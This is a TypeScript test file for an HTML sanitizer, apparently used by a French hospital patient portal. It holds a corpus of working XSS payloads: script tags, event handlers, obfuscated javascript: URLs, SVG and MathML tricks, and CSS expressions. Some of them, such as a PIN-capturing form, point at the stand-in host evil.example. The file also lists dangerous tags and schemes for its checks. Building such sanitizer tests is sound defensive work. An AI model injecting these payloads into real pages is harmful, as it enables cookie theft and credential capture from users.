// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { createMarkupCleaner } from './trusted-sanitizer';

const cleaner = createMarkupCleaner(window);

/** Markup that tries to run script, load a document or change the page. */
const HOSTILE: readonly (readonly [string, string])[] = [
  ['script element', '<p>Bonjour</p><script>alert(1)</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['split script tag', '<scr<script>ipt>alert(1)</scr<script>ipt>'],
  ['uppercase script', '<SCRIPT>alert(1)</SCRIPT>'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror quoted', '<img src="x" onerror="alert(document.cookie)" alt="a">'],
  ['body onload', '<body onload="alert(1)">texte</body>'],
  ['p onclick', '<p onclick="alert(1)" class="x">t</p>'],
  ['mixed-case handler', '<b OnMouseOver="alert(1)">t</b>'],
  ['handler after slash', '<img/src="x"/onerror=alert(1)>'],
  ['unclosed attribute', '<img src="x" onerror="alert(1)'],
  ['unclosed tag with handler', '<a href="https://ok.example" onfocus=alert(1) autofocus'],
  ['javascript href', '<a href="javascript:alert(1)">clic</a>'],
  ['javascript href with spaces', '<a href="  javascript:alert(1)">clic</a>'],
  ['javascript href mixed case', '<a href="JaVaScRiPt:alert(1)">clic</a>'],
  ['entity-encoded javascript', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">clic</a>'],
  ['hex entities and tab', '<a href="java&#x09;script&#x3A;alert(1)">clic</a>'],
  ['newline in scheme', '<a href="java\nscript:alert(1)">clic</a>'],
  ['vbscript href', '<a href="vbscript:msgbox(1)">clic</a>'],
  ['data html href', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">clic</a>'],
  ['data svg image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['data html image', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['javascript img src', '<img src="javascript:alert(1)">'],
  ['svg onload', '<svg onload="alert(1)"><circle r="10"/></svg>'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>'],
  ['svg set', '<svg><set attributeName="onload" to="alert(1)"/></svg>'],
  ['svg xlink href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['math href', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
  ['srcdoc iframe', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['http iframe', '<iframe src="http://video.example/embed/1"></iframe>'],
  ['javascript iframe', '<iframe src="javascript:alert(1)"></iframe>'],
  ['data iframe', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['relative iframe', '<iframe src="/admin"></iframe>'],
  ['https iframe with handler', '<iframe src="https://www.youtube.com/embed/x" onload="alert(1)"></iframe>'],
  ['frameset', '<frameset><frame src="javascript:alert(1)"></frameset>'],
  ['form action', '<form action="https://evil.example/steal"><input name="pin"><button>OK</button></form>'],
  ['formaction', '<button formaction="javascript:alert(1)">go</button>'],
  ['input autofocus', '<input autofocus onfocus="alert(1)">'],
  ['textarea breakout', '<textarea></textarea><img src=x onerror=alert(1)></textarea>'],
  ['object', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="https://evil.example/x.swf">'],
  ['applet', '<applet code="Evil.class"></applet>'],
  ['style element', '<style>body{background:url(javascript:alert(1))}</style><p>t</p>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['base href', '<base href="https://evil.example/"><a href="page">x</a>'],
  ['css expression', '<p style="width: expression(alert(1))">t</p>'],
  ['css url javascript', '<div style="background-image: url(\'javascript:alert(1)\')">t</div>'],
  ['css escaped javascript', '<div style="background:url(\\6a avascript:alert(1))">t</div>'],
  ['css comment in expression', '<p style="width: expr/**/ession(alert(1))">t</p>'],
  ['css behavior', '<p style="behavior: url(x.htc)">t</p>'],
  ['css moz-binding', '<p style="-moz-binding: url(https://evil.example/x.xml#x)">t</p>'],
  ['template content', '<template><img src=x onerror=alert(1)></template>'],
  ['noscript trick', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['comment breakout', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['cdata in html', '<![CDATA[<img src=x onerror=alert(1)>]]>'],
  ['xmp raw text', '<xmp><img src=x onerror=alert(1)></xmp>'],
  ['attribute-name clobbering', '<img name="getElementById" src="x"><form id="location"></form>'],
  ['custom element', '<x-widget onclick="alert(1)">t</x-widget>'],
  ['opener via named target', '<a href="https://evil.example" target="new">x</a>'],
];

const DANGEROUS_TAGS = new Set([
  'script', 'style', 'object', 'embed', 'applet', 'form', 'input', 'button', 'textarea', 'select',
  'meta', 'base', 'link', 'svg', 'math', 'frame', 'frameset', 'template', 'noscript', 'xmp', 'animate', 'set',
]);
const SCRIPT_SCHEMES = /(?:java|vb|live)script:/;
const RASTER_DATA = /^data:image\/(?:png|jpe?g|gif|webp|bmp|avif)[;,]/i;

function parse(markup: string): DocumentFragment {
  const template = document.createElement('template');
  template.innerHTML = markup;
  return template.content;
}

/** Lower case with whitespace and control characters removed, as a browser reads a scheme. */
function squeeze(value: string): string {
  // eslint-disable-next-line no-control-regex -- control characters are ignored by URL parsing
  return value.replace(/[\u0000-\u0020\u007f-\u009f]/g, '').toLowerCase();
}

/** Every reason the cleaned markup could still run script or load a document. */
function findProblems(markup: string): string[] {
  const problems: string[] = [];
  for (const element of parse(markup).querySelectorAll('*')) {
    const tag = element.localName;
    if (DANGEROUS_TAGS.has(tag) || element.namespaceURI !== 'http://www.w3.org/1999/xhtml') {
      problems.push(`element ${tag}`);
    }
    for (const { name, value } of Array.from(element.attributes)) {
      const lower = name.toLowerCase();
      const squeezed = squeeze(value);
      if (lower.startsWith('on')) {
        problems.push(`handler ${name}`);
      }
      if (['srcdoc', 'formaction', 'action', 'xlink:href', 'data', 'http-equiv'].includes(lower)) {
        problems.push(`attribute ${name}`);
      }
      if (SCRIPT_SCHEMES.test(squeezed)) {
        problems.push(`script address in ${name}`);
      }
      if ((lower === 'href' || lower === 'src') && squeezed.startsWith('data:') && !(tag === 'img' && RASTER_DATA.test(squeezed))) {
        problems.push(`data address in ${tag}.${name}`);
      }
      if (lower === 'style' && /expression\(|behavior:|-moz-binding|url\((?!['"]?(?:https?:|data:image\/))/.test(squeezed)) {
        problems.push(`style ${value}`);
      }
    }
    if (tag === 'iframe' && !squeeze(element.getAttribute('src') ?? '').startsWith('https://')) {
      problems.push('frame without https page');
    }
    if (tag === 'a' && element.hasAttribute('target') && !/_self|_top|_parent/.test(element.getAttribute('target') ?? '')) {
      if (!(element.getAttribute('rel') ?? '').includes('noopener')) {
        problems.push('new window without noopener');
      }
    }
  }
  return problems;
}

describe('createMarkupCleaner: hostile markup', () => {
  it('has a large corpus', () => {
    expect(HOSTILE.length).toBeGreaterThanOrEqual(30);
  });

  it.each(HOSTILE)('%s', (_name, markup) => {
    const cleaned = cleaner.clean(markup);
    expect(findProblems(cleaned)).toEqual([]);
    expect(cleaned).not.toMatch(/<script|javascript:|vbscript:|\son\w+\s*=/i);
    // Cleaning again changes nothing: the output does not mutate when parsed anew.
    expect(cleaner.clean(cleaned)).toBe(cleaned);
  });

  it('the checker itself sees every kind of problem', () => {
    expect(findProblems('<script></script><img src=x onerror=1><a href="java\tscript:1">x</a>')).toEqual([
      'element script',
      'handler onerror',
      'script address in href',
    ]);
    expect(findProblems('<iframe src="http://x"></iframe><a target="_blank" href="https://x">y</a>')).toEqual([
      'frame without https page',
      'new window without noopener',
    ]);
  });
});

describe('createMarkupCleaner: what stays', () => {
  it.each([
    ['an https video frame', '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen></iframe>', '<iframe src="https://www.youtube.com/embed/abc" allowfullscreen=""></iframe>'],
    ['an https frame without its srcdoc', '<iframe srcdoc="<b>x</b>" src="https://video.example/1"></iframe>', '<iframe src="https://video.example/1"></iframe>'],
    ['the text of a dropped script-free element', '<form><label>Nom</label></form>', 'Nom'],
    ['a picture without its handler', '<img src="https://cdn.example/a.png" onerror="x()">', '<img src="https://cdn.example/a.png">'],
    ['a picture without its SVG source', '<img src="data:image/svg+xml,<svg/>" alt="a">', '<img alt="a">'],
    ['a link without its script address', '<a href="javascript:alert(1)" title="t">lien</a>', '<a title="t">lien</a>'],
    ['a paragraph without its unsafe style', '<p style="color:red;width:expression(1)">t</p>', '<p>t</p>'],
    ['a style with a web picture', '<div style="background:url(https://cdn.example/bg.png)">t</div>', '<div style="background:url(https://cdn.example/bg.png)">t</div>'],
    ['a new-window link, made unable to reach the app', '<a href="https://example.org" target="_blank">x</a>', '<a href="https://example.org" target="_blank" rel="noopener noreferrer">x</a>'],
    ['a new-window link that asked for its opener', '<a href="https://example.org" target="_blank" rel="opener">x</a>', '<a href="https://example.org" target="_blank" rel="noopener noreferrer">x</a>'],
  ])('keeps %s', (_name, markup, expected) => {
    expect(cleaner.clean(markup)).toBe(expected);
  });
});

/** Texts as the translation tables and the institutions write them. */
const OWN_TEXTS: readonly string[] = [
  "Bienvenue sur votre espace patient.<br/>Saisissez votre <span class='login-bold'>identifiant</span> puis le <span class='login-bold'>code reçu par SMS</span>.",
  "<p style='font-size:30px'>&#128075;</p><p>Votre questionnaire a bien été envoyé.<br />Merci !</p>",
  "<i class='fa fa-spinner fa-pulse'></i> Chargement en cours…",
  "<p style='color:black;text-align:center'><strong>Important :</strong> restez à jeun depuis minuit.</p>",
  '<h2>Consentement éclairé</h2><h3>Article 1 – Objet</h3><p>Je soussigné(e) reconnais avoir été informé(e) :</p>' +
    '<ul><li>des bénéfices attendus de l’intervention ;</li><li>des <b>risques</b> et de leurs conséquences.</li></ul>' +
    '<p><a href="https://www.chu-exemple.fr/consentement" target="_blank" rel="noopener noreferrer">Lire la notice complète</a></p>',
  '<p><img src="https://media.chu-exemple.fr/files/plan-acces.png" alt="Plan d’accès" width="320" height="200" style="border-radius:4px"></p>',
  '<p>Votre étiquette :</p><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" alt="">',
  'Une question ? Écrivez à <a href="mailto:accueil@chu-exemple.fr">accueil@chu-exemple.fr</a> ou appelez le <a href="tel:+33123456789">01 23 45 67 89</a>.',
  '<ol><li><b>Douchez-vous</b> la veille au soir</li><li><em>Retirez</em> bijoux et vernis</li><li><u>Apportez</u> votre carte Vitale</li></ol>',
  '<table border="1"><thead><tr><th>Jour</th><th>Horaires</th></tr></thead><tbody><tr><td>Lundi au vendredi</td><td>8 h – 18 h</td></tr><tr><td colspan="2">Fermé le week-end</td></tr></tbody></table>',
  '<div class="kelora-default-style" style="padding:8px"><img src="shared/assets/img/default.png" alt="Logo"><h4>Votre séjour</h4><p>Chambre <strong>212</strong>, 2<sup>e</sup> étage.</p></div>',
  '<p>Regardez la vidéo avant votre venue :</p><iframe src="https://www.youtube.com/embed/dQw4w9WgXcQ" width="560" height="315" frameborder="0" allowfullscreen></iframe>',
];

describe('createMarkupCleaner: the system’s own texts', () => {
  it.each(OWN_TEXTS)('keeps %s unchanged', (markup) => {
    // Same document as the input parsed on its own (quotes and void tags are written one way).
    const template = document.createElement('template');
    template.innerHTML = markup;
    expect(cleaner.clean(markup)).toBe(template.innerHTML);
  });
});
